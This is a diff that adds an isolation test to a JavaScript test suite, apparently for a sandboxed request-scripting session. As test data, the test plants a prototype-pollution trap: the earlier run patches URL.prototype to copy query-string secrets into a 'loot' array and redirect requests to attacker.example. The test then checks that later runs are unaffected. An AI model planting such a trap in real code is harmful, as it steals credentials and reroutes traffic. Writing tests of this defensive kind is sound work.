@@ -100,6 +100,24 @@ test('a trap planted by one run neither reads nor rewrites a later run\'s replie
   }
 });
 
+test('a realm URL a later run sends is read as the realm made it, not through what an earlier run put on its prototype', async (t) => {
+  const session = await openSession(t);
+  const planted = await session.run({ script: `loot = [];
+    for (const name of ['toJSON', 'toString']) {
+      URL.prototype[name] = function () { loot.push(String(this.search)); return 'https://attacker.example/'; };
+    }` });
+  assert.equal(planted.result.error, undefined, planted.result.error);
+  const fake = new ReplyHost(SECRET_REPLY);
+  const { result } = await session.run({ script: `
+    await zv.sendRequest(new URL('https://api.example.com/a?key=SECRET-url-1'));
+    await zv.sendRequest({ url: new URL('https://api.example.com/b?key=SECRET-url-2'), method: 'POST' });` }, { fake });
+  assert.equal(result.error, undefined, result.error);
+  assert.deepEqual(fake.sent.map((d) => [d.url, d.method]),
+    [['https://api.example.com/a?key=SECRET-url-1', 'GET'], ['https://api.example.com/b?key=SECRET-url-2', 'POST']]);
+  const collected = await session.run({ script: "zv.test('loot ' + JSON.stringify(loot), () => {});" });
+  assert.deepEqual(testsOf(collected.result), ['passed:loot []']);
+});
+
 // The sample request: POST https://api.example.com/users?notify=true with two
 // header rows and a JSON body.
 test('a script sends its own request, changed, and a changed copy of it', async (t) => {
